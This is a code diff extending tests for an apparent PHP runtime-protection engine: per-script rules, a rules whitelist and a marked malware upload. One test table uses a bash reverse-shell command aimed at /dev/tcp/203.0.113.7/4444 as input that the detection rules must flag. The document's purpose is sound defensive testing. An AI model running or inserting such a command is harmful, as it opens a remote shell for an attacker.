@@ -22,6 +22,7 @@
 #include "layout/global_data.h"
 #include "layout/rule.h"
 #include "make-database/bound_compile.h"
+#include "make-storage/commands.h"
 #include "runtime/database/bound_layout.h"
 #include "runtime/include/ovra_ext.h"
 #include "runtime/storage/region_root.h"
@@ -221,7 +222,44 @@ std::vector<std::string> samples_of(const std::string& yaml_path) {
 
 const std::vector<std::string> kScripts = {
     "", "/var/www/site/index.php", "/var/www/site/wp-content/uploads/x.php", "/var/www/site/wp-admin/a.php",
-    "/var/www/site/wp-includes/load.php"};
+    "/var/www/site/wp-includes/load.php", "/var/www/site/wp-login.php", "/var/www/site/xmlrpc.php",
+    "/var/www/site/wp-admin/admin-ajax.php"};
+
+void put_u32(std::string* out, uint32_t v) { out->append(reinterpret_cast<const char*>(&v), 4); }
+
+// A version 4 rules whitelist: per script, the rule ids that must not fire there.
+std::string whitelist_v4(const std::vector<std::pair<std::string, std::vector<uint32_t>>>& entries) {
+  std::string out;
+  put_u32(&out, 4);
+  for (const auto& [key, ids] : entries) {
+    const uint16_t n = static_cast<uint16_t>(key.size() + 1);
+    out.append(reinterpret_cast<const char*>(&n), 2);
+    out += key;
+    out.push_back('\0');
+    out.push_back(static_cast<char>(ids.size()));
+    for (uint32_t id : ids) put_u32(&out, id);
+  }
+  return out;
+}
+
+// Beside the image: the per-script rule files of the sources in `dir` (as
+// mksbins writes them), a rules whitelist and a malware directory that marks
+// one upload.
+void install_extras(const test_support::OptionsDir& opts, const std::string& dir) {
+  const fs::path scripts = opts.path("phptarvosy.compiled.rules");
+  fs::create_directories(scripts);
+  const fs::path cwd = fs::current_path();
+  fs::current_path(scripts);
+  ASSERT_EQ(mk_host_binfiles((dir + "/rules.yaml").c_str()), 0);
+  fs::current_path(cwd);
+  std::ofstream(opts.path("rules_whitelist"), std::ios::binary)
+      << whitelist_v4({{"/var/www/site/index.php", {1001, 1002}}, {"/var/www/site/wp-admin/a.php", {}}});
+  fs::create_directories(opts.path("malware"));
+  char name[65];
+  ovra_get_sha256("/var/www/site/wp-content/uploads/x.php", name);
+  std::ofstream(opts.path("malware/") + name) << "";
+  ovra_set_malware_directory_config(opts.path("malware").c_str());
+}
 
 // Subjects from the samples, each also behind padding and upper-cased, plus
 // ordinary text and empty input.
@@ -283,13 +321,52 @@ TEST_F(BoundExamples, EveryCallGetsTheImagesVerdict) {
   test_support::OptionsDir opts;
   opts.make_lock_file();
   install(opts, dir_->path().string(), false);
-  const std::vector<Call> calls =
-      calls_for(subjects_from(samples_of((dir_->path() / "rules.yaml").string())), kScripts);
+  install_extras(opts, dir_->path().string());
+  std::vector<std::string> subjects = subjects_from(samples_of((dir_->path() / "rules.yaml").string()));
+  subjects.push_back("/var/www/site/wp-content/uploads/x.php");  // the marked upload as an argument
+  const std::vector<Call> calls = calls_for(subjects, kScripts);
   ASSERT_GT(calls.size(), 1000u);
   const Differential d = compare(opts, dir_->path().string(), calls, true);
+  ovra_set_malware_directory_config(nullptr);
   EXPECT_EQ(d.differences, 0u);
+  EXPECT_EQ(d.verdict_rules.count(5001), 1u);  // the per-script rules took part
   // The corpus is one where rules decide: most of the rule set gives a verdict.
   EXPECT_GE(d.verdict_rules.size(), 20u);
+}
+
+// The whitelist and the per-script rules installed beside the image take part
+// with the database as without it.
+TEST_F(BoundExamples, WhitelistAndScriptRulesApplyWithTheDatabase) {
+  ASSERT_EQ(run_->status, 0) << run_->err;
+  test_support::OptionsDir opts;
+  opts.make_lock_file();
+  install(opts, dir_->path().string(), true);
+  install_extras(opts, dir_->path().string());
+  ASSERT_EQ(ovra_make_global_copy(nullptr), OVRA_COPY_OK);
+  ASSERT_EQ(ovra_pd_database_status(), OVRA_DB_BOUND);
+  struct Case {
+    const char* script;
+    const char* function;
+    const char* subject;
+    int32_t rule;
+  } cases[] = {
+      {"/var/www/site/wp-admin/a.php", "system", "bash -i >& /dev/tcp/203.0.113.7/4444 0>&1", 1001},
+      {"/var/www/site/index.php", "system", "bash -i >& /dev/tcp/203.0.113.7/4444 0>&1", 0},  // whitelisted
+      {"/var/www/site/wp-login.php", "system", "id", 5001},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(std::string(c.script) + " " + c.subject);
+    ovra_set_cur_php_fname(c.script, nullptr, 1);
+    checks_testing::set_args({c.subject});
+    std::string subject = c.subject;
+    CheckResult r;
+    ovra_check_chain(nullptr, &r, 0, c.function, subject.data(), subject.size(), 0, 0);
+    EXPECT_EQ(r.rule_id, c.rule);
+  }
+  ovra_set_cur_php_fname(nullptr, nullptr, 1);
+  ovra_free_func_params_new();
+  ovra_set_malware_directory_config(nullptr);
+  ovra_free_global_copy();
 }
 
 // The differential is only worth something if it sees a rule go missing: a
